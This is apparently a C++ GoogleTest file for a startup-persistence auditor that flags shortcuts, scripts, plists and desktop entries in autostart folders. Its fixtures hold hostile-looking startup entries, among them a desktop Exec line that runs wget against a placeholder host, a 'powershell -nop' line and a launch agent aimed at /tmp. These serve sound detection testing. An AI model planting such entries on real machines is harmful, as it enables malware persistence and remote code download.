// The audit of startup entries directly inside given folders, on real folders.
#include "audit/persistence.hpp"

#include <gtest/gtest.h>
#include <sys/stat.h>

#include <algorithm>
#include <filesystem>
#include <string>
#include <vector>

#include "support/test_support.hpp"

namespace {

namespace fs = std::filesystem;
using kelvanor::audit::persistence::PersistenceAuditor;
using kelvanor::audit::persistence::PersistenceAuditReport;
using kelvanor::audit::persistence::read_regular_bytes_no_follow;
using kelvanor::testing::TempDir;

// Passes the folder list to the static audit exactly as given, so order and repeats reach the
// auditor unchanged, which the ordering test below relies on.
PersistenceAuditReport audit_folders(const std::vector<fs::path>& folders) { return PersistenceAuditor::audit_paths(folders); }

// "rule_id path label" per finding, in report order.
std::vector<std::string> summary(const PersistenceAuditReport& report) {
  // The label comes last, so a label with spaces, such as a desktop Exec line, stays whole at the
  // end of its line.
  std::vector<std::string> out;
  for (const auto& f : report.findings) out.push_back(f.rule_id + " " + f.path + " " + f.label);
  return out;
}

// A sparse file of `size` bytes.
void make_sized(const TempDir& dir, std::string_view name, uintmax_t size) { fs::resize_file(dir.write(name, ""), size); }

// Shortcut extensions match in any case (App.LNK, b.Lnk), while command extensions match only in
// lower case. The .plist and .desktop files count with the command files. The nine inspected items
// are therefore the three shortcuts plus empty.cmd, plain.bat, second.bat, agent.plist,
// noexec.desktop and run.desktop.
TEST(PersistencePathsTest, ShortcutsAndCommandFilesDirectlyInsideTheFolder) {
  TempDir dir;
  // p is the folder as text; expected paths are built by appending "/" and the entry name, which
  // is how findings spell them.
  const fs::path s = dir / "Startup";
  const std::string p = s.string();
  dir.write("Startup/App.LNK", "x");
  dir.write("Startup/b.Lnk", "x");
  // The label keeps the inner dot ("c.d"), and an empty shortcut still yields a finding.
  dir.write("Startup/c.d.lnk", "");
  dir.write("Startup/Upper.CMD", "cmd.exe /c x");  // upper-case command extensions are ignored
  dir.write("Startup/Mixed.Bat", "cmd.exe /c x");
  dir.write("Startup/notes.txt", "cmd.exe");
  dir.write("Startup/.lnk", "");                   // a leading dot is no extension
  dir.write("Startup/sub/deep.lnk", "x");           // subfolders are not entered
  // Counted as inspected but gives no finding, since nothing in it matches a rule.
  dir.write("Startup/empty.cmd", "");
  // The match is on the second line ("powershell"); that line has no dot, so the label falls back
  // to the stem "plain".
  dir.write("Startup/plain.bat", "echo hello\npowershell -nop");
  // The expected label is the tool line without its "\r", so Windows line endings are stripped
  // before the label is taken.
  dir.write("Startup/second.bat", "@echo off\r\nC:\\Users\\a\\Downloads\\tool.exe --run\r\n");
  // The /tmp program gives a temporary_target finding whose label is the plist's Label string, not
  // the file stem.
  dir.write("Startup/agent.plist",
            "<plist><dict><key>Label</key><string>com.example.agent</string>"
            "<key>Program</key><string>/tmp/agent</string></dict></plist>");
  // A desktop entry with no Exec line is inspected but adds nothing.
  dir.write("Startup/noexec.desktop", "[Desktop Entry]\nName=x\n");
  // One Exec line can raise two findings, and both carry the whole Exec value as their label.
  dir.write("Startup/run.desktop", "[Desktop Entry]\nExec=/bin/sh -c 'wget http://x.example/a'\n");

  // A value with a dot is the label; without one, the file's stem.
  const std::string kExec = "/bin/sh -c 'wget http://x.example/a'";
  const auto report = audit_folders({s});
  // A single existing folder is listed once, with no errors and the report complete.
  EXPECT_EQ(report.scanned_locations, std::vector<std::string>{p});
  EXPECT_EQ(report.errors, std::vector<std::string>{});
  EXPECT_TRUE(report.is_complete);
  // Three shortcuts and six command files.
  EXPECT_EQ(report.inspected_items, 9u);
  // Findings are ordered by path byte by byte, so "App.LNK" precedes "agent.plist" because
  // upper-case letters sort first. The two run.desktop findings share a path and come
  // remote_download, then shell_interpreter.
  EXPECT_EQ(summary(report), (std::vector<std::string>{
                                 "persistence.startup_shortcut " + p + "/App.LNK App",
                                 "persistence.temporary_target " + p + "/agent.plist com.example.agent",
                                 "persistence.startup_shortcut " + p + "/b.Lnk b",
                                 "persistence.startup_shortcut " + p + "/c.d.lnk c.d",
                                 "persistence.shell_interpreter " + p + "/plain.bat plain",
                                 "persistence.remote_download " + p + "/run.desktop " + kExec,
                                 "persistence.shell_interpreter " + p + "/run.desktop " + kExec,
                                 "persistence.downloads_target " + p +
                                     "/second.bat C:\\Users\\a\\Downloads\\tool.exe --run",
                             }));
  // The reason is fixed text per rule. For a shortcut it says, in Russian, that the target was not
  // launched and should be checked by hand.
  EXPECT_EQ(report.findings.front().severity, "low");
  EXPECT_EQ(report.findings.front().reason,
            "Ярлык находится в папке автозапуска Windows. Его цель не запускалась; проверьте издателя и назначение "
            "вручную.");
}

// A folder that does not exist is only recorded as scanned, with no error and the report complete.
// A path that exists but is a file fails to list; it adds an error with the OS message and number
// and clears is_complete.
TEST(PersistencePathsTest, MissingFoldersAreNamedButAFileCannotBeListed) {
  TempDir dir;
  const fs::path missing = dir / "missing";
  // write returns the full path of the created file, which is then passed as a folder to list.
  const fs::path file = dir.write("file.lnk", "x");

  const auto quiet = audit_folders({missing});
  EXPECT_EQ(quiet.scanned_locations, std::vector<std::string>{missing.string()});
  EXPECT_TRUE(quiet.errors.empty());
  EXPECT_TRUE(quiet.is_complete);
  EXPECT_EQ(quiet.inspected_items, 0u);

  const auto listed = audit_folders({file});
  EXPECT_EQ(listed.errors,
            std::vector<std::string>{"Unable to list " + file.string() + ": Not a directory (os error 20)"});
  EXPECT_FALSE(listed.is_complete);
}

// Every refused entry becomes one "Skipped" error and makes the report incomplete. The wording
// differs between shortcuts and command files for the same kind of refusal.
TEST(PersistencePathsTest, EntriesThatAreNotPlainFilesAreSkippedWithTheirReason) {
  TempDir dir;
  const fs::path s = dir / "s";
  const std::string p = s.string();
  dir.write("target.txt", "cmd.exe");
  dir.write("s/keep", "");
  // The shortcut link and the command link give different texts; the command text is the same one
  // read_regular_bytes_no_follow returns in the last test.
  fs::create_symlink(dir / "target.txt", s / "link.lnk");
  fs::create_symlink(dir / "target.txt", s / "link.cmd");
  // Directories named like entries are refused as not regular files rather than entered.
  fs::create_directory(s / "folder.lnk");
  fs::create_directory(s / "folder.bat");
  ASSERT_EQ(::mkfifo((s / "pipe.cmd").c_str(), 0600), 0);  // must be refused, never opened
  // The limit is inclusive: 1048576 bytes is read, and 1048577 is skipped for both kinds, each
  // with its own wording.
  make_sized(dir, "s/limit.lnk", 1048576);
  make_sized(dir, "s/over.lnk", 1048577);
  make_sized(dir, "s/over.cmd", 1048577);
  // Bytes 0 to 2 are "caf", so the lone 0xE9 at index 3 is reported as a one-byte invalid
  // sequence.
  dir.write("s/latin.bat", "caf\xE9 cmd.exe");
  // "ok " fills indexes 0 to 2; the two bytes from index 3 start a three-byte sequence that ends
  // early, hence "incomplete".
  dir.write("s/cut.bat", "ok \xE2\x82");

  const auto report = audit_folders({s});
  std::vector<std::string> errors = report.errors;
  std::sort(errors.begin(), errors.end());  // listing order is the file system's
  EXPECT_EQ(errors, (std::vector<std::string>{
                        "Skipped " + p + "/cut.bat: not valid UTF-8 text: incomplete utf-8 byte sequence from index 3",
                        "Skipped " + p + "/folder.bat: not a regular file",
                        "Skipped " + p + "/folder.lnk: not a regular file",
                        "Skipped " + p + "/latin.bat: not valid UTF-8 text: invalid utf-8 sequence of 1 bytes from index 3",
                        "Skipped " + p + "/link.cmd: symbolic links and reparse points are not inspected",
                        "Skipped " + p + "/link.lnk: symbolic links are not inspected",
                        "Skipped " + p + "/over.cmd: file exceeds 1048576-byte inspection limit",
                        "Skipped " + p + "/over.lnk: shortcut exceeds 1048576-byte inspection limit",
                        "Skipped " + p + "/pipe.cmd: not a regular file",
                    }));
  EXPECT_FALSE(report.is_complete);
  // Only the shortcut of exactly the limit was inspected.
  EXPECT_EQ(report.inspected_items, 1u);
  // Of all entries, only limit.lnk produced a finding, labelled by its stem.
  EXPECT_EQ(summary(report), std::vector<std::string>{"persistence.startup_shortcut " + p + "/limit.lnk limit"});
}

// scanned_locations keeps the given order and repeats, and a repeated folder is inspected twice,
// giving three items and a doubled finding. Only the findings are sorted, so a's entry leads.
TEST(PersistencePathsTest, FindingsOfSeveralFoldersAreOrderedByPathWhateverTheOrderGiven) {
  TempDir dir;
  dir.write("b/x.lnk", "");
  dir.write("a/y.lnk", "");
  const auto report = audit_folders({dir / "b", dir / "a", dir / "b"});
  const std::string a = (dir / "a").string(), b = (dir / "b").string();
  EXPECT_EQ(report.scanned_locations, (std::vector<std::string>{b, a, b}));
  EXPECT_EQ(report.inspected_items, 3u);
  EXPECT_EQ(summary(report), (std::vector<std::string>{"persistence.startup_shortcut " + a + "/y.lnk y",
                                                       "persistence.startup_shortcut " + b + "/x.lnk x",
                                                       "persistence.startup_shortcut " + b + "/x.lnk x"}));
}

// The given link to a folder is followed for listing, and findings keep the path as given rather
// than the resolved "real" path.
TEST(PersistencePathsTest, AFolderNamedThroughALinkIsFollowedButItsEntriesAreNot) {
  TempDir dir;
  dir.write("real/run.cmd", "cmd.exe /c start");
  fs::create_symlink(dir / "real", dir / "named");
  const auto report = audit_folders({dir / "named"});
  EXPECT_TRUE(report.is_complete);
  EXPECT_EQ(summary(report), std::vector<std::string>{"persistence.shell_interpreter " + (dir / "named").string() +
                                                      "/run.cmd cmd.exe /c start"});
}

// The reader refuses only a link in the last path component; a linked folder higher up resolves
// normally. Failures come back as error text, with OS errors in the "(os error N)" form.
TEST(PersistencePathsTest, TheNoFollowReaderRefusesTheFilesOwnLinkButNotLinksAbove) {
  TempDir dir;
  dir.write("real/file.txt", "content");
  fs::create_symlink(dir / "real", dir / "above");
  fs::create_symlink(dir / "real" / "file.txt", dir / "real" / "link.txt");

  EXPECT_EQ(read_regular_bytes_no_follow(dir / "above" / "file.txt"), "content");
  EXPECT_EQ(read_regular_bytes_no_follow(dir / "real" / "link.txt").error(),
            "symbolic links and reparse points are not inspected");
  EXPECT_EQ(read_regular_bytes_no_follow(dir / "real").error(), "not a regular file");
  EXPECT_EQ(read_regular_bytes_no_follow(dir / "real" / "missing").error(), "No such file or directory (os error 2)");
}

}  // namespace
